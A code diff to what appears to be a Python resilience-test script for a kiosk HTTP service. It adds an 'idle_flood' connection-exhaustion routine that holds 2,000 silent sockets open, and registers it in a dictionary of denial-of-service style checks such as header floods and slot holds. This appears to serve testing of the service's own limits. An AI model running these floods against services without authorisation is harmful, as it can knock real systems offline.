@@ -44,7 +44,8 @@ def health(source, timeout=5):
     """True when GET /api/health answers 200 within the time-out."""
     try:
         s = connect(source, timeout)
-        s.sendall(b"GET /api/health HTTP/1.1\r\nHost: kiosk\r\nConnection: close\r\n\r\n")
+        # As another kiosk sends it: the address in the manifest.
+        s.sendall(b"GET /api/health HTTP/1.1\r\nHost: 192.0.2.1:8080\r\nConnection: close\r\n\r\n")
         data = b""
         while True:
             chunk = s.recv(65536)
@@ -250,12 +251,42 @@ def slot_hold():
     return f"{opened} connections opened; {left} still open after {held:.0f} s"
 
 
+def idle_flood():
+    """2,000 connections that never send a byte, held for 15 s."""
+    import resource
+    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
+    resource.setrlimit(resource.RLIMIT_NOFILE, (max(soft, min(hard, 4096)), hard))
+    socks = []
+    for _ in range(2000):
+        try:
+            socks.append(connect(ATTACKER, timeout=2))
+        except OSError:
+            break
+    opened = len(socks)
+    time.sleep(15)
+    open_after = 0
+    for s in socks:
+        try:
+            s.settimeout(0.01)
+            try:
+                if s.recv(1, socket.MSG_PEEK) == b"":
+                    continue
+            except socket.timeout:
+                pass
+            open_after += 1
+        except OSError:
+            pass
+        s.close()
+    return f"{opened} idle connections opened; {open_after} still open after 15 s"
+
+
 ATTACKS = {
     "pri-gzip": pri_gzip,
     "pri-chunked": pri_chunked,
     "header-flood": header_flood,
     "header-flood-64": header_flood_many,
     "slot-hold": slot_hold,
+    "idle-flood": idle_flood,
 }
 
 for name in sys.argv[2:] or ATTACKS:
